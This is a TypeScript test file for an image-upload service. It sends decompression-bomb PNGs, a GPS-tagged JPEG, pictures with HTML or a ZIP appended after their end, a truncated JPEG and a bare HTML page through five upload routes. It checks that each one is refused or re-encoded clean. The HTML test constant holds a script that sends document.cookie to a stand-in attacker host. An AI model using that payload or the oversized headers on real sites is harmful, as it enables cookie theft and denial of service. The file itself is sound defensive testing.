/*
 * Crosses 7 pictures with 5 ways of sending one, which gives a test for each pair. A Poison makes
 * the bytes and says which refusal or which hidden content to expect; a Way sends them, words its
 * refusals and says what the stored copy should look like. The test body works out the outcome
 * from the two together. One service and one console session, set up before the first test, serve
 * all pairs, so row counts are compared before and after and not with fixed numbers.
 */
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { STAMP_NEEDS_TRANSPARENCY, TOO_MANY_PIXELS, UNREADABLE } from '../../src/images/ways.js';
import { addStaff, call, signIn } from '../console/helpers.js';
import { countRows, DEVICE, startService, type TestService } from '../helpers.js';
import { gpsJpeg, noiseJpeg, pngDeclaring, stampWithText, zipOf } from '../hostile-pictures.js';

// Poisoned pictures through every way a picture comes in. Each is refused, or stored drawn again: at the size
// the app shows, without metadata, and without what was hidden after its end.

const HTML = Buffer.from(
  '<html><body><script>fetch("https://adversario.example/"+document.cookie)</script></body></html>',
);
/**
 * Entries of a ZIP begin with PK and the bytes 3 and 4, which is the mark the stamp case searches
 * for in the stored copy.
 */
const ZIP = zipOf('leia-me.txt', 'conteúdo escondido depois da imagem');

interface Poison {
  bytes: Buffer;
  /** What a stored copy must not hold. */
  hidden?: Buffer;
  /**
   * Refused by every way, found out from its first bytes (`format`), from its header (`pixels`) or once decoded
   * (`decode`: a stamp that is no PNG is refused before that), with the console's words for it.
   */
  refused?: { stage: 'format' | 'pixels' | 'decode'; consoleMessage: string; detail: RegExp };
}

/**
 * Each entry holds a function, so its picture is made anew inside every test that uses it. An
 * entry has either hidden or refused, not both. The megapixels in the details are the declared
 * sides multiplied: 30,000 x 30,000 is 900 million pixels, 100,000 x 100,000 is 10,000 million.
 */
const poisons: [string, () => Promise<Poison>][] = [
  [
    'a PNG whose header declares 30000x30000',
    async () => ({
      bytes: pngDeclaring(30_000, 30_000, 40),
      refused: { stage: 'pixels', consoleMessage: TOO_MANY_PIXELS, detail: /900 megapixels/ },
    }),
  ],
  [
    'a PNG of a few bytes declaring 100000x100000',
    async () => ({
      bytes: pngDeclaring(100_000, 100_000),
      refused: { stage: 'pixels', consoleMessage: TOO_MANY_PIXELS, detail: /10000 megapixels/ },
    }),
  ],
  [
    'a JPEG with the GPS position where it was taken',
    async () => ({ bytes: await gpsJpeg(2000, 1500), hidden: Buffer.from('Exif\0\0') }),
  ],
  [
    'a JPEG with an HTML page after its end',
    async () => ({ bytes: Buffer.concat([await noiseJpeg(640, 480), HTML]), hidden: Buffer.from('<script>') }),
  ],
  [
    'a PNG stamp with a text chunk and a ZIP after its end',
    async () => ({
      bytes: Buffer.concat([await stampWithText(1200, 600, 'gerado por adversario'), ZIP]),
      hidden: Buffer.from('PK\x03\x04', 'latin1'),
    }),
  ],
  [
    'half a JPEG with an end marker',
    async () => {
      const jpeg = await noiseJpeg(160, 120);
      // The first half of the data closed with a proper end marker: it starts and ends like a
      // JPEG, so only decoding it shows that the rest is gone.
      return {
        bytes: Buffer.concat([jpeg.subarray(0, jpeg.length >> 1), Buffer.from([0xff, 0xd9])]),
        refused: { stage: 'decode', consoleMessage: UNREADABLE, detail: /does not decode/ },
      };
    },
  ],
  [
    'an HTML page',
    async () => ({
      bytes: HTML,
      refused: { stage: 'format', consoleMessage: UNREADABLE, detail: /it is neither a JPEG/ },
    }),
  ],
];

type Size = { width: number; height: number };
/**
 * Fits the longer side into the given length, keeps the proportions and never enlarges. For
 * 2000x1500 and a side of 1080 the scale is 0.54, giving 1080x810; 640x480 stays as it is. The
 * result is compared exactly, so the rounding must agree with that of the service.
 */
const within = (side: number, { width, height }: Size): Size => {
  const scale = Math.min(1, side / Math.max(width, height));
  return { width: Math.round(width * scale), height: Math.round(height * scale) };
};

interface Way {
  /** Sends the picture; answers the status, the answer's body and the picture as stored. */
  send(s: TestService, base64: string): Promise<{ status: number; body: Record<string, unknown>; stored?: string }>;
  /** The field a refusal names, and the message it carries for a fault whose console message is given. */
  refusal(consoleMessage: string, detail: RegExp): { field: string; message: string | RegExp };
  /** What the way makes of a picture it takes. */
  output: 'jpeg' | 'png';
  size(original: Size): Size;
  /** Only PNGs with clear areas make stamps. */
  stampsOnly?: boolean;
}

const PUBLICATION = { titulo: 'Mutirão', mensagem: 'Sábado', url: 'https://campanha.example.org/n/1' };
/**
 * Filled in beforeAll. The table of ways is built while the module loads, before there is a
 * session, so send has to read this variable when it runs; passing it to staffWay would fix the
 * empty value.
 */
let session = '';

/**
 * Builds the send of a staff way. The bearer API gets the path under /admin/api, the console
 * helper gets it bare together with the session.
 */
const staffWay = (
  via: 'bearer' | 'console',
  path: string,
  field: string,
  extra: Record<string, unknown>,
): Way['send'] =>
  async function send(s, base64) {
    const body = { ...extra, [field]: base64 };
    const res =
      via === 'bearer' ? await s.staff('POST', `/admin/api${path}`, body) : await call(s, session, 'POST', path, body);
    const json = res.json() as Record<string, unknown>;
    // The answer to an accepted picture carries the stored copy under the same field name it was
    // sent in, so no query is needed.
    return { status: res.statusCode, body: json, stored: json[field] as string | undefined };
  };

const ways: [string, Way][] = [
  [
    'the bearer API (a publication)',
    {
      send: staffWay('bearer', '/publicacoes', 'imagem', PUBLICATION),
      // The bearer API explains the fault in detail, so the console's words are ignored. /900
      // megapixels/ becomes ^imagem must be .*900 megapixels; only the source is taken over, so
      // flags on a detail would be lost.
      refusal: (_console, detail) => ({ field: 'imagem', message: new RegExp(`^imagem must be .*${detail.source}`) }),
      output: 'jpeg',
      size: (original) => within(1080, original),
    },
  ],
  [
    'the bearer API (a stamp)',
    {
      send: staffWay('bearer', '/carimbos', 'imagem', { titulo: 'Selo' }),
      refusal: (_console, detail) => ({ field: 'imagem', message: new RegExp(`^imagem must be .*${detail.source}`) }),
      output: 'png',
      // A fixed square whatever comes in: a 1200x600 stamp is stored as 400x400 too.
      size: () => ({ width: 400, height: 400 }),
      stampsOnly: true,
    },
  ],
  [
    'the console (a publication)',
    {
      send: staffWay('console', '/publicacoes', 'imagem', PUBLICATION),
      refusal: (consoleMessage) => ({ field: 'imagem', message: consoleMessage }),
      output: 'jpeg',
      size: (original) => within(1080, original),
    },
  ],
  [
    'the console (a stamp)',
    {
      send: staffWay('console', '/carimbos', 'imagem', { titulo: 'Selo' }),
      refusal: (consoleMessage) => ({ field: 'imagem', message: consoleMessage }),
      output: 'png',
      size: () => ({ width: 400, height: 400 }),
      stampsOnly: true,
    },
  ],
  [
    "a supporter's demand",
    {
      async send(s, base64) {
        const res = await s.post('/public/api/mobile/demanda/salvar', {
          ...Object.fromEntries(['logradouro', 'bairro', 'cidade', 'tipo', 'nome', 'celular'].map((k) => [k, ''])),
          whatsapp: 'false',
          email: '',
          lng: '',
          lat: '',
          msg: 'Buraco',
          img: base64,
          imei: DEVICE,
        });
        // The answer is not used for the picture here; it is read from the newest demand. After a
        // refusal that would be an earlier row or none, so stored means something only once the
        // status shows success.
        const row = await s.db.selectFrom('demanda').select('img').orderBy('id', 'desc').executeTakeFirst();
        return { status: res.statusCode, body: res.json(), stored: row?.img ?? undefined };
      },
      refusal: (_console, detail) => ({ field: 'img', message: new RegExp(`^img must be .*${detail.source}`) }),
      output: 'jpeg',
      size: (original) => within(1600, original),
    },
  ],
];

/** Where the picture ends by its own structure: the JPEG end marker, or the end of the PNG's IEND chunk. */
function endsWhereItsFormatEnds(bytes: Buffer, format: 'jpeg' | 'png'): boolean {
  if (format === 'jpeg') return bytes.subarray(-2).equals(Buffer.from([0xff, 0xd9]));
  // IEND holds no data, so its twelve bytes, made up of length, type and checksum, are the same in
  // every PNG.
  return bytes.subarray(-12).equals(Buffer.from('0000000049454e44ae426082', 'hex'));
}

describe('poisoned pictures, through every way in', () => {
  let s: TestService;
  beforeAll(async () => {
    s = await startService();
    await addStaff(s, 'editor@campanha.org', 'editor');
    // The account has to exist before it can sign in.
    session = await signIn(s, 'editor@campanha.org');
  });
  afterAll(() => s.close());

  describe.each(ways)('%s', (_way, way) => {
    it.each(poisons)('%s', async (_poison, make) => {
      const poison = await make();
      // Sharp reads the header without decoding the pixels. Input it cannot open gives undefined,
      // which then counts as no stamp.
      const original = await sharp(poison.bytes)
        .metadata()
        .catch(() => undefined);
      const stamp = original?.format === 'png' && original.hasAlpha;
      // Counts all three tables, so a refused picture that left a row in a table other than the
      // way's own would show as well.
      const rows = async () => [
        await countRows(s.db, 'publicacao'),
        await countRows(s.db, 'carimbo'),
        await countRows(s.db, 'demanda'),
      ];
      // Makes sure the mark really is in what is sent; otherwise finding it absent from the stored
      // copy would prove nothing.
      if (poison.hidden) expect(poison.bytes.includes(poison.hidden)).toBe(true);
      const before = await rows();
      const { status, body, stored } = await way.send(s, poison.bytes.toString('base64'));

      // A stamp way also refuses pictures that other ways take, such as the GPS JPEG, and half a
      // JPEG is turned away for not being a PNG before anything decodes it. Faults of format or
      // pixels are found earlier and keep their own message.
      const notAStamp = way.stampsOnly && !stamp && (!poison.refused || poison.refused.stage === 'decode');
      if (poison.refused || notAStamp) {
        const { field, message } = notAStamp
          ? way.refusal(STAMP_NEEDS_TRANSPARENCY, /a PNG with fully clear areas/)
          : way.refusal(poison.refused!.consoleMessage, poison.refused!.detail);
        expect(status, JSON.stringify(body)).toBe(400);
        // A string given to stringMatching is used as a pattern found anywhere in the text, so the
        // console messages are matched as parts and not as a whole.
        expect(body).toMatchObject({ statusCode: 400, field, message: expect.stringMatching(message) });
        expect(await rows()).toEqual(before);
        return;
      }

      expect(status, JSON.stringify(body)).toBeLessThan(300);
      const bytes = Buffer.from(stored ?? '', 'base64');
      const meta = await sharp(bytes).metadata();
      // The format follows the way and not the upload: a 1200x600 PNG sent as a publication must
      // come back as a JPEG of 1080x540.
      expect({ format: meta.format, width: meta.width, height: meta.height }).toEqual({
        format: way.output,
        ...way.size({ width: original!.width!, height: original!.height! }),
      });
      expect({ exif: meta.exif, xmp: meta.xmp, iptc: meta.iptc, icc: meta.icc, comments: meta.comments }).toEqual({
        exif: undefined,
        xmp: undefined,
        iptc: undefined,
        icc: undefined,
        comments: undefined,
      });
      if (poison.hidden) expect(bytes.includes(poison.hidden)).toBe(false);
      // The search above finds only the known mark; this shows that nothing at all follows the
      // picture's end.
      expect(endsWhereItsFormatEnds(bytes, way.output)).toBe(true);
      // It decodes whole.
      await expect(sharp(bytes, { failOn: 'warning' }).raw().toBuffer()).resolves.toBeInstanceOf(Buffer);
    });
  });
});
